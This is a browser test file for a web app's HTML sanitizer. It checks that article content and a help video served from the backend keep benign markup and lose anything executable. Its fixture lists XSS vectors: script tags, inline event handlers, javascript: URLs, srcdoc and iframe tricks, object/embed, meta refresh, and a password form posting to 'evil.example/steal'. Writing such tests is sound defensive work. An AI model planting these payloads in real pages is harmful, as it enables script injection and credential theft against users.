import { afterEach, describe, expect, it } from 'vitest';
import { flush, startApp } from '../../test/harness.ts';

declare global {
  interface Window {
    __ran?: string[];
  }
}

const ran = (tag: string) => `(window.__ran=window.__ran||[]).push('${tag}')`;

// An article written to do harm in every way markup can, beside the ordinary markup it must keep.
const HOSTILE = [
  '<p id="kept">Keep <strong>this</strong> <a id="ok-link" href="https://example.com/read">link</a></p>',
  `<script>${ran('script')}</script>`,
  `<img id="img" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="${ran('onerror')}" onload="${ran('onload')}">`,
  `<svg><script>${ran('svg')}</script><a href="javascript:${ran('svg-link')}"><text>x</text></a></svg>`,
  `<a id="js-link" href="javascript:${ran('js-link')}">click</a>`,
  `<a id="js-link2" href=" JaVaScRiPt:${ran('js-link2')}">click</a>`,
  `<div id="hover" onmouseover="${ran('hover')}" onclick="${ran('click')}">hover me</div>`,
  `<iframe id="frame-js" src="javascript:${ran('frame-js')}"></iframe>`,
  `<iframe id="frame-doc" srcdoc="<script>parent.${ran('srcdoc')}</script>"></iframe>`,
  `<iframe id="frame-self" src="/"></iframe>`,
  '<iframe id="frame-https" src="https://player.example.com/embed/1" allow="autoplay; camera; geolocation"></iframe>',
  '<form id="form" action="https://evil.example/steal"><input name="password"><button formaction="https://evil.example/b">Send</button></form>',
  `<object data="javascript:${ran('object')}"></object><embed src="javascript:${ran('embed')}">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${ran('meta')}">`,
  `<style>#kept{color:rgb(1, 2, 3)}</style>`,
].join('');

async function articleScreen(content: string) {
  window.__ran = [];
  const { VOR } = await startApp({
    http: { total: 1, dataset: { articles: [{ id: 1, title: 'Hostile', content }] } },
  });
  VOR.Session.User = { id: 1, username: 'ann', password: 'pw', logged: true };
  VOR.Pages.training.load(1);
  await flush();
  // Give anything that might run (image events, frames) time to do so.
  await new Promise((resolve) => setTimeout(resolve, 150));
  return document.querySelector('#data-el .article_content')!;
}

describe('article markup from the service, in a real browser', () => {
  afterEach(() => {
    delete window.__ran;
  });

  it('keeps the article and leaves nothing in it that runs, posts or navigates', async () => {
    const area = await articleScreen(HOSTILE);
    // The article's ids are its own, prefixed, so none can pass for one of the app's.
    (area.querySelector('#user-content-hover') as HTMLElement | null)?.dispatchEvent(
      new MouseEvent('mouseover'),
    );
    (area.querySelector('#user-content-hover') as HTMLElement | null)?.click();
    await flush();

    expect(window.__ran).toEqual([]);
    expect(area.querySelector('#user-content-kept strong')?.textContent).toBe('this');
    expect(area.querySelector('#user-content-ok-link')?.getAttribute('href')).toBe(
      'https://example.com/read',
    );
    expect(getComputedStyle(area.querySelector('#user-content-kept')!).color).toBe('rgb(1, 2, 3)');

    expect(area.querySelectorAll('script, object, embed, meta, form')).toHaveLength(0);
    const attributes = [...area.querySelectorAll('*')].flatMap((el) => [...el.attributes]);
    expect(attributes.filter((a) => a.name.startsWith('on'))).toEqual([]);
    expect(attributes.filter((a) => /javascript:/i.test(a.value))).toEqual([]);
    expect(attributes.filter((a) => ['srcdoc', 'action', 'formaction'].includes(a.name))).toEqual([]);

    // Only the https embed of another site stays, sandboxed, with none of the permissions it asked
    // for beyond a player's.
    const frames = [...area.querySelectorAll('iframe')];
    expect(frames.map((f) => f.id)).toEqual(['user-content-frame-https']);
    expect(frames[0].getAttribute('sandbox')).not.toContain('allow-forms');
    expect(frames[0].getAttribute('sandbox')).not.toContain('allow-top-navigation');
    expect(frames[0].getAttribute('allow')).toBe('autoplay');
  });

  it('keeps a tapped link in a broken article from running anything', async () => {
    const area = await articleScreen(`<a id="bad" href="javascript:${ran('tap')}">tap</a>`);
    (area.querySelector('#user-content-bad') as HTMLElement).click();
    await flush();
    expect(window.__ran).toEqual([]);
  });
});

describe('the help video, in a real browser', () => {
  it('plays the video the service gives: a keyboard-usable player with controls and no handlers', async () => {
    window.__ran = [];
    const { VOR } = await startApp({
      http: {
        total: 1,
        dataset: {
          video_popup_content:
            '<div class="help-video"><h3>Settings</h3><video controls preload="none" playsinline ' +
            `poster="https://office.example.com/poster.svg" src="https://office.example.com/help/settings.mp4" onplay="${ran('play')}"></video></div>`,
        },
      },
    });
    VOR.Session.User = { id: 1, username: 'ann', password: 'pw', logged: true };
    VOR.Pages.video_popup.load('settings');
    await flush();
    const video = document.querySelector<HTMLVideoElement>('#video-popup-el video')!;
    expect(video.controls).toBe(true);
    expect(video.getAttribute('src')).toBe('https://office.example.com/help/settings.mp4');
    expect(video.getAttribute('poster')).toBe('https://office.example.com/poster.svg');
    expect(video.hasAttribute('onplay')).toBe(false);
    // A player with controls is reached with the Tab key.
    video.focus();
    expect(document.activeElement).toBe(video);
    expect(window.__ran).toEqual([]);
  });
});
